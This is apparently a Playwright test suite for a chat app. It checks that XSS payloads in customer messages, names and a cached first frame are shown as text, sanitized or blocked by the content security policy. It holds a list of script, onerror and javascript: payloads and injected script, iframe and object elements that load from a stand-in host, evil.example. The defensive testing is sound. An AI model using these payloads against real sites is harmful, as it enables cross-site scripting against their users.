import type { Page } from '@playwright/test';
import { expect, nextFrames, openRoute, test, type TestEngine } from './fixtures';
import { listOf, openList, rowsOf } from './list-helpers';

// Customer text, a customer's name and the stored first frame that try to run script: nothing
// runs, nothing is fetched from elsewhere, and the screen keeps working. Where markup reaches the
// page at all, the policy is what stops it, and the attempt shows as a violation.

const EVIL = 'https://evil.example';
const HOSTILE = [
  `<script>window.__pwned = "script"</script>`,
  `<img src="/missing.png" onerror="window.__pwned = 'handler'">`,
  `<a href="javascript:window.__pwned = 'link'">tap</a>`,
  `javascript:window.__pwned = 'bare link'`,
  `<script src="${EVIL}/x.js"></script>`,
].join(' ');

test.use({
  allowedPolicyViolations: [EVIL, 'blocked inline'],
  allowedConsoleErrors: [
    EVIL,
    'Content Security Policy',
    // The test's own start-up scripts, run in the refused frame's empty document.
    'Access is denied for this document',
    // The app's code is held back on purpose while the stored frame is looked at.
    'Failed to fetch dynamically imported module',
  ],
});

/** Records every request to the outside host; none should ever be made. */
async function watchOutside(page: Page): Promise<string[]> {
  const seen: string[] = [];
  await page.route(`${EVIL}/**`, (route) => {
    seen.push(route.request().url());
    return route.abort();
  });
  return seen;
}

const pwned = (page: Page) =>
  page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned ?? null);

async function openConversation(page: Page, engine: TestEngine, id: number) {
  await openRoute(page, engine, `/chat/${id}`);
  await expect(page.getByRole('textbox', { name: 'Message' })).toBeEditable();
}

test('a customer message and name that carry markup show as text and run nothing', async ({
  signedInPage: page,
  engine,
  policyViolations,
}) => {
  const outside = await watchOutside(page);
  const name = `<img src="/missing.png" onerror="window.__pwned = 'name'">Eve`;
  const { id } = await engine.newConversation({ name, content: HOSTILE });

  await openList(page, engine);
  await expect(rowsOf(page).first()).toContainText(name);
  await openConversation(page, engine, id);
  const thread = page.getByRole('list', { name: 'Messages' });
  await expect(thread.getByText(HOSTILE.slice(0, 40))).toBeVisible();
  await expect(page.getByRole('heading', { name })).toBeVisible();
  await page.getByRole('button', { name: 'Contact info' }).click();
  await expect(page.getByRole('dialog', { name: 'Contact info' })).toContainText(name);

  // The text became no element at all, so nothing had to be blocked.
  await expect(page.locator(`main script, img[src="/missing.png"], a[href^="javascript:"]`)).toHaveCount(0);
  expect(await pwned(page)).toBeNull();
  expect(outside).toEqual([]);
  expect(policyViolations).toEqual([]);
  // And the conversation still works.
  await page.keyboard.press('Escape');
  await page.getByRole('textbox', { name: 'Message' }).fill('Still here');
  await page.getByRole('button', { name: 'Send' }).click();
  await expect(thread.getByText('Still here')).toBeVisible();
});

test('markup that slipped into the page is stopped by the policy, each attempt reported', async ({
  signedInPage: page,
  engine,
  policyViolations,
}) => {
  const outside = await watchOutside(page);
  const { id } = await engine.newConversation({ name: 'Eve' });
  await openConversation(page, engine, id);
  // As if a rendering path had written the customer's text as HTML into the thread.
  await page.getByRole('list', { name: 'Messages' }).evaluate((thread, html) => {
    const bubble = document.createElement('li');
    bubble.innerHTML = `${html} <iframe src="https://evil.example/frame"></iframe> <object data="https://evil.example/o"></object>`;
    thread.append(bubble);
    // innerHTML leaves scripts inert; one made as an element is what an attacker would need.
    const outside = document.createElement('script');
    outside.src = 'https://evil.example/x.js';
    const inline = document.createElement('script');
    inline.textContent = 'window.__pwned = "inline"';
    document.body.append(outside, inline);
  }, HOSTILE);
  await page.locator('a[href^="javascript:"]').click();
  const directives = () => [...new Set(policyViolations.map((text) => text.split(' ')[0]))].sort();
  await expect.poll(directives).toEqual(['frame-src', 'object-src', 'script-src-attr', 'script-src-elem']);
  expect(policyViolations).toEqual(
    expect.arrayContaining([expect.stringContaining(`script-src-elem blocked ${EVIL}/x.js`)]),
  );
  expect(await pwned(page)).toBeNull();
  expect(outside).toEqual([]);
  await expect(page.getByRole('textbox', { name: 'Message' })).toBeEditable();
});

test('a stored first frame that carries markup is drawn without it, and the list takes over', async ({
  signedInPage: page,
  engine,
  policyViolations,
}) => {
  await openList(page, engine);
  await expect.poll(() => page.evaluate(() => localStorage.getItem('list_first_frame'))).not.toBeNull();
  await page.evaluate(
    ([html]) => {
      const frame = JSON.parse(localStorage.getItem('list_first_frame')!) as { html: string };
      localStorage.setItem('list_first_frame', JSON.stringify({ ...frame, html: frame.html + html }));
    },
    [`${HOSTILE}<img alt="" src="${EVIL}/pixel.png"><a href="${EVIL}/">outside</a>`],
  );
  const outside = await watchOutside(page);

  // With the app's code held back, the stored frame is all there is on the page.
  await page.route('**/_app/immutable/**/*.js', (route) => route.abort());
  await page.reload();
  const holder = page.locator('#first-frame');
  await expect(holder.locator('[data-id]').first()).toBeAttached();
  await expect(
    holder.locator('script, img[src], [onerror], a[href^="javascript:"], a[href^="https:"]'),
  ).toHaveCount(0);
  await page.waitForLoadState('load');
  await nextFrames(page);
  // The cleaner takes the handler away before the frame reaches the page, and the outside
  // picture with it, which is never fetched. Chromium may still report the handler as refused
  // while the stored markup is parsed (not in every run); nothing else may be reported.
  const attempts = [...new Set(policyViolations.map((text) => text.split(' at ')[0]))];
  expect(attempts.filter((attempt) => attempt !== 'script-src-attr blocked inline')).toEqual([]);
  expect(await pwned(page)).toBeNull();
  expect(outside).toEqual([]);

  await page.unroute('**/_app/immutable/**/*.js');
  await page.reload();
  await expect(rowsOf(page).first()).toBeVisible();
  await expect(holder).toHaveCount(0);
  await expect(listOf(page)).toBeVisible();
  expect(await pwned(page)).toBeNull();
});
